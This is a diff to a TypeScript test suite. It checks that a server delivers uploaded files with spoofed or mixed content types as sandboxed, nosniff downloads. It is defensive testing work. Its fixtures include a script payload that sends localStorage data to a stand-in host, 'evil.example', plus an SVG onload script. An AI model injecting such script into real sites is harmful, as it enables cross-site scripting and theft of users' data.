@@ -87,27 +87,80 @@ describe('uploads', () => {
     expect(new Uint8Array(await served.arrayBuffer())).toEqual(new Uint8Array([0xff, 0xd8, 0xff]));
   });
 
-  it.each([
-    ['a page', 'page.html', 'text/html', 'application/octet-stream', true],
-    ['a drawing with script', 'logo.svg', 'image/svg+xml', 'application/octet-stream', true],
-    ['a spreadsheet', '考勤.xlsx', 'application/vnd.ms-excel', 'application/octet-stream', true],
-    ['a photo', 'photo.png', 'image/png', 'image/png', false],
-    ['a recording', 'memo.mp3', 'audio/mpeg', 'audio/mpeg', false],
-    ['a PDF', 'a.pdf', 'application/pdf', 'application/pdf', false],
-  ])(
-    'serves an uploaded %s so that it cannot run as a page of the server',
-    async (_, name, type, served, attachment) => {
-      const saved = await send(
-        'newSaveFile',
-        'upload-images',
-        new File(['<script>x</script>'], name, { type }),
+  const PNG = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d];
+  const ascii = (text: string) => Array.from(text, (c) => c.charCodeAt(0));
+  const PAGE = '<script>fetch("//evil.example/?" + localStorage.length)</script>';
+
+  async function served(path: string) {
+    const res = await server.fetch(`/${path}`);
+    return {
+      type: res.headers.get('content-type'),
+      disposition: res.headers.get('content-disposition'),
+      nosniff: res.headers.get('x-content-type-options'),
+      policy: res.headers.get('content-security-policy'),
+    };
+  }
+
+  const download = (name: string) => ({
+    type: 'application/octet-stream',
+    disposition: `attachment; filename*=UTF-8''${encodeURIComponent(name)}`,
+    nosniff: 'nosniff',
+    policy: 'sandbox',
+  });
+
+  // A page whose claimed type lists a picture, drawing or sound first and a page last.
+  const HOSTILE = [
+    'image/png,text/html',
+    'image/svg+xml,text/html',
+    'audio/x,text/html',
+    'image/gif, text/html',
+  ];
+  const ROUTES = [
+    ['uploadFile', 'files', 'with a login'],
+    // Applicants upload before they have a login.
+    ['uploadFile', 'files', 'without a login'],
+    ['newSaveFile', 'upload-images', 'with a login'],
+    ['newSaveFile', 'upload-images', 'without a login'],
+  ] as const;
+
+  it.each(
+    ROUTES.flatMap(([endpoint, field, login]) =>
+      HOSTILE.map((claimed) => ({ endpoint, field, login, claimed })),
+    ),
+  )(
+    'serves a page claimed as $claimed, sent to $endpoint $login, as a sandboxed download',
+    async ({ endpoint, field, login, claimed }) => {
+      const file = new File([PAGE], 'guide.html', { type: claimed });
+      const reply = await send(
+        endpoint,
+        field,
+        file,
+        endpoint === 'uploadFile' ? { type: '1' } : {},
+        login === 'with a login' ? demoSession(1) : undefined,
       );
-      const res = await server.fetch(`/${saved.data as string}`);
-      expect(res.headers.get('content-type')).toBe(served);
-      expect(res.headers.get('x-content-type-options')).toBe('nosniff');
-      expect(res.headers.get('content-disposition')).toBe(
-        attachment ? `attachment; filename*=UTF-8''${encodeURIComponent(name)}` : null,
-      );
+      expect(reply.status).toBe(1);
+      const path = typeof reply.data === 'string' ? reply.data : (reply.data as { url: string }).url;
+      expect(await served(path)).toEqual(download('guide.html'));
     },
   );
+
+  it.each([
+    ['a page', 'page.html', 'text/html', PAGE, null],
+    ['a drawing, which can hold script', 'logo.svg', 'image/svg+xml', '<svg onload="alert(1)"/>', null],
+    ['a spreadsheet', '考勤.xlsx', 'application/vnd.ms-excel', 'PK', null],
+    ['a page named as a picture', 'photo.png', 'image/png', PAGE, null],
+    ['a page named as a GIF', 'a.gif', 'image/gif', PAGE, null],
+    ['a PNG', 'photo.png', 'text/html', PNG, 'image/png'],
+    ['a JPEG', 'photo.JPG', '', [0xff, 0xd8, 0xff, 0xe0], 'image/jpeg'],
+    ['a GIF', 'a.gif', 'text/html', ascii('GIF89a\x01\x00'), 'image/gif'],
+    ['a WebP', 'a.webp', 'image/webp', ascii('RIFF\x10\x00\x00\x00WEBPVP8 '), 'image/webp'],
+    ['a recording', 'memo.mp3', 'text/html', 'ID3', 'audio/mpeg'],
+    ['a PDF', 'a.pdf', 'text/html', '%PDF-1.4 demo', 'application/pdf'],
+  ])('serves %s with the type the server gives it', async (_, name, claimed, content, shown) => {
+    const bytes = typeof content === 'string' ? content : new Uint8Array(content);
+    const saved = await send('newSaveFile', 'upload-images', new File([bytes], name, { type: claimed }));
+    expect(await served(saved.data as string)).toEqual(
+      shown ? { type: shown, disposition: null, nosniff: 'nosniff', policy: 'sandbox' } : download(name),
+    );
+  });
 });
